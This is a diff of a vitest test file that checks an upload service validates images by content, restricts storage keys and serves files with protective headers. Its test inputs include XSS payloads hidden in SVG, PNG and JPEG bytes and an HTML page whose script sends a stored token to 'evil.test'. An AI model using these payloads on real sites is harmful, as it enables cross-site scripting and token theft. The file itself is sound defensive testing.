@@ -1,8 +1,12 @@
 // Image uploads through the service and form uploads to the object-storage bucket.
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import fs from 'node:fs';
+import path from 'node:path';
+import zlib from 'node:zlib';
 import { testService, type TestService } from '../test/helpers';
-import { imageFile, multipart, pngBytes, policyText, postObject, uploadImage } from '../test/forms';
+import { gifOf, imageFile, jpegOf, multipart, pngBytes, pngOf, policyText, postObject, uploadImage, webpOf } from '../test/forms';
 import { signPolicy } from './storage/ossPolicy';
+import { imageInfoOf } from './storage/images';
 
 let t: TestService;
 let token: string;
@@ -26,13 +30,16 @@ describe('image upload', () => {
   });
 
   it.each([
-    ['jpeg', Buffer.from([0xff, 0xd8, 0xff, 0xe0, 1, 2, 3]), 'jpg'],
-    ['gif', Buffer.from('GIF89a-----'), 'gif'],
-    ['webp', Buffer.concat([Buffer.from('RIFF'), Buffer.from([0, 0, 0, 0]), Buffer.from('WEBPVP8 ')]), 'webp'],
+    ['jpeg', jpegOf(), 'jpg'],
+    ['gif', gifOf(), 'gif'],
+    ['webp', webpOf(), 'webp'],
   ])('accepts a %s picture by its content', async (_kind, content, extension) => {
     const { body } = await uploadImage(t, token, imageFile(content, 'photo.png'));
     expect(body.code).toBe(200);
     expect(body.url1!.endsWith('.' + extension)).toBe(true);
+    const served = await t.service.app.inject({ method: 'GET', url: body.url1! });
+    expect(served.headers['x-content-type-options']).toBe('nosniff');
+    expect(served.headers['content-security-policy']).toBe('sandbox');
   });
 
   it('answers 202 without a valid token', async () => {
@@ -46,6 +53,9 @@ describe('image upload', () => {
   it.each([
     ['text named .png', imageFile(Buffer.from('hello, not an image'), 'a.png', 'image/png'), '只能上传'],
     ['svg', imageFile(Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), 'a.svg', 'image/svg+xml'), '只能上传'],
+    ['png signature followed by script', imageFile(Buffer.concat([pngBytes.subarray(0, 8), Buffer.from('<script>alert(document.cookie)</script>')])), '只能上传'],
+    ['png with script after its end', imageFile(Buffer.concat([pngBytes, Buffer.from('<script>alert(1)</script>')])), '只能上传'],
+    ['jpeg signature followed by script', imageFile(Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.from('<script>alert(1)</script>')])), '只能上传'],
     ['oversized png', imageFile(Buffer.concat([pngBytes, Buffer.alloc(2048)])), '图片不能超过'],
     ['file under another field name', { ...imageFile(), name: 'image' }, '请选择'],
   ])('refuses a %s', async (_case, file, msg) => {
@@ -66,7 +76,38 @@ describe('image upload', () => {
   });
 });
 
+describe('image content', () => {
+  it.each([
+    ['png', pngOf(7, 3), { kind: 'png', width: 7, height: 3 }],
+    ['jpeg', jpegOf(640, 480), { kind: 'jpg', width: 640, height: 480 }],
+    ['gif', gifOf(16, 9), { kind: 'gif', width: 16, height: 9 }],
+    ['webp', webpOf(300, 200), { kind: 'webp', width: 300, height: 200 }],
+  ])('reads the size of a %s', (_kind, content, info) => {
+    expect(imageInfoOf(content)).toEqual(info);
+  });
+
+  const flipped = (content: Buffer, at: number) => Buffer.from(content.map((byte, i) => (i === at ? byte ^ 0xff : byte)));
+  it.each([
+    ['a png with a broken checksum', flipped(pngOf(), 20)],
+    ['a png without its end chunk', pngOf().subarray(0, pngOf().length - 12)],
+    ['a png of no width', pngOf(0, 1)],
+    ['a png wider than any picture', pngOf(20000, 1)],
+    ['a jpeg whose scan comes before its frame', Buffer.from([0xff, 0xd8, 0xff, 0xda, 0, 2, 0xff, 0xd9])],
+    ['a jpeg cut inside its frame header', jpegOf().subarray(0, 8)],
+    ['a gif without its trailer', gifOf().subarray(0, gifOf().length - 1)],
+    ['a gif of no height', gifOf(4, 0)],
+    ['a webp with bytes after its container', Buffer.concat([webpOf(), Buffer.from('<script>')])],
+    ['a webp with an unknown first chunk', Buffer.from(webpOf().toString('latin1').replace('VP8L', 'ABCD'), 'latin1')],
+    ['a zlib stream', zlib.deflateSync(Buffer.from('not a picture'))],
+  ])('refuses %s', (_case, content) => {
+    expect(imageInfoOf(content)).toBeNull();
+  });
+});
+
 const videoBytes = Buffer.from(Array.from({ length: 4000 }, (_, i) => i % 251));
+
+/** What waits in the bucket's incoming folder: nothing, once an upload has been answered. */
+const incoming = () => fs.readdirSync(path.join(t.service.config.filesDir, '.oss-incoming'));
 
 describe('object storage', () => {
   it('stores an object signed with the key pair and serves it with ranges', async () => {
@@ -130,6 +171,7 @@ describe('object storage', () => {
     expect(reply.body).toContain(`<Code>${code}</Code>`);
     const after = await t.service.app.inject({ method: 'GET', url: '/oss/' + key });
     expect(after.statusCode).toBe(404);
+    expect(incoming()).toEqual([]);
   });
 
   it('refuses a form without its fields or without a file', async () => {
@@ -151,6 +193,113 @@ describe('object storage', () => {
       const reply = await t.service.app.inject({ method: 'POST', url: '/oss', ...form });
       expect(reply.statusCode).toBe(400);
       expect(reply.body).toContain('<Error>');
+    }
+  });
+});
+
+describe('what the bucket stores', () => {
+  const page = Buffer.from('<!doctype html><script>fetch("//evil.test/?t=" + localStorage.getItem("token"))</script>');
+
+  it.each([
+    ['an html page', 'uploads/20260105/page.html', 'text/html', 403, 'AccessDenied'],
+    ['an html page under a video name', 'uploads/20260105/page.mp4', 'text/html', 400, 'InvalidArgument'],
+    ['an svg picture', 'uploads/20260105/picture.svg', 'image/svg+xml', 403, 'AccessDenied'],
+    ['a file of no declared type', 'uploads/20260105/clip.mp4', 'application/octet-stream', 400, 'InvalidArgument'],
+    ['a key outside uploads/', 'videos/20260105/clip.mp4', 'video/mp4', 403, 'AccessDenied'],
+    ['a key without its date folder', 'uploads/clip.mp4', 'video/mp4', 403, 'AccessDenied'],
+    ['a key in a folder of a folder', 'uploads/20260105/more/clip.mp4', 'video/mp4', 403, 'AccessDenied'],
+    ['a bare key', 'a/b', 'video/mp4', 403, 'AccessDenied'],
+    ['a bare key below it', 'a/b/c', 'video/mp4', 403, 'AccessDenied'],
+  ])('refuses %s', async (_case, key, type, status, code) => {
+    const reply = await postObject(t, { key, content: page, type });
+    expect(reply.statusCode).toBe(status);
+    expect(reply.headers['content-type']).toContain('application/xml');
+    expect(reply.body).toContain(`<Code>${code}</Code>`);
+    expect(incoming()).toEqual([]);
+    for (const url of ['/oss/' + key, '/files/oss/' + key]) {
+      const served = await t.service.app.inject({ method: 'GET', url });
+      expect(served.statusCode).toBe(404);
+      expect(served.headers['x-content-type-options']).toBe('nosniff');
+      expect(served.headers['content-security-policy']).toBe('sandbox');
+    }
+  });
+
+  it('takes a picture declared by the form as an image type', async () => {
+    const reply = await postObject(t, { key: 'uploads/20260105/cover.png', content: pngBytes, type: 'image/png' });
+    expect(reply.statusCode).toBe(200);
+    const served = await t.service.app.inject({ method: 'GET', url: '/oss/uploads/20260105/cover.png' });
+    expect(served.headers['content-type']).toBe('image/png');
+  });
+
+  it('never replaces a stored object', async () => {
+    const key = 'uploads/20260106/170000000000054321.mp4';
+    expect((await postObject(t, { key, content: videoBytes })).statusCode).toBe(200);
+    const again = await postObject(t, { key, content: page });
+    expect(again.statusCode).toBe(409);
+    expect(again.body).toContain('<Code>FileAlreadyExists</Code>');
+    expect(incoming()).toEqual([]);
+    const served = await t.service.app.inject({ method: 'GET', url: '/oss/' + key });
+    expect(served.rawPayload.equals(videoBytes)).toBe(true);
+  });
+
+  it.each([
+    ['a folder', 'uploads/20260107/folder.mp4', (target: string) => fs.mkdirSync(target, { recursive: true })],
+    [
+      'a file where its date folder goes',
+      'uploads/20260108/clip.mp4',
+      (target: string) => fs.writeFileSync(path.dirname(target), 'taken'),
+    ],
+  ])('refuses a key whose place is taken by %s, in the bucket error form', async (_case, key, occupy) => {
+    occupy(path.join(t.service.config.filesDir, 'oss', key));
+    const reply = await postObject(t, { key, content: videoBytes });
+    expect(reply.statusCode).toBe(409);
+    expect(reply.headers['content-type']).toContain('application/xml');
+    expect(reply.body).toContain('<Code>FileAlreadyExists</Code>');
+    expect(incoming()).toEqual([]);
+  });
+
+  it('keeps nothing of an upload whose body breaks off', async () => {
+    const { payload, headers } = multipart([
+      ['key', 'uploads/20260105/broken.mp4'],
+      ['policy', policyText(new Date(Date.now() + 3600_000))],
+      ['OSSAccessKeyId', t.service.config.ossAccessKeyId],
+      ['signature', signPolicy(policyText(new Date(Date.now() + 3600_000)), t.service.config.ossAccessKeySecret)],
+      { name: 'file', filename: 'v.mp4', type: 'video/mp4', content: videoBytes },
+    ]);
+    const cut = payload.subarray(0, payload.length - 1000);
+    const reply = await t.service.app.inject({ method: 'POST', url: '/oss', payload: cut, headers });
+    expect(reply.statusCode).toBe(400);
+    expect(reply.body).toContain('<Error>');
+    expect(incoming()).toEqual([]);
+    expect((await t.service.app.inject({ method: 'GET', url: '/oss/uploads/20260105/broken.mp4' })).statusCode).toBe(404);
+  });
+
+  it('serves an object that is not a video or a picture only as a download', async () => {
+    // An object left by an older bucket that stored any key.
+    const file = path.join(t.service.config.filesDir, 'oss', 'uploads', '20260109', 'page.html');
+    fs.mkdirSync(path.dirname(file), { recursive: true });
+    fs.writeFileSync(file, page);
+    const served = await t.service.app.inject({ method: 'GET', url: '/oss/uploads/20260109/page.html' });
+    expect(served.statusCode).toBe(200);
+    expect(served.headers).toMatchObject({
+      'content-type': 'application/octet-stream',
+      'content-disposition': 'attachment',
+      'x-content-type-options': 'nosniff',
+      'content-security-policy': 'sandbox',
+    });
+  });
+});
+
+describe('the incoming folder', () => {
+  it('is emptied when the service starts', async () => {
+    const filesDir = t.service.config.filesDir;
+    const leftover = path.join(filesDir, '.oss-incoming', 'leftover-of-a-stopped-upload');
+    fs.writeFileSync(leftover, Buffer.alloc(1024));
+    const again = await testService({ filesDir });
+    try {
+      expect(fs.readdirSync(path.join(filesDir, '.oss-incoming'))).toEqual([]);
+    } finally {
+      await again.close();
     }
   });
 });
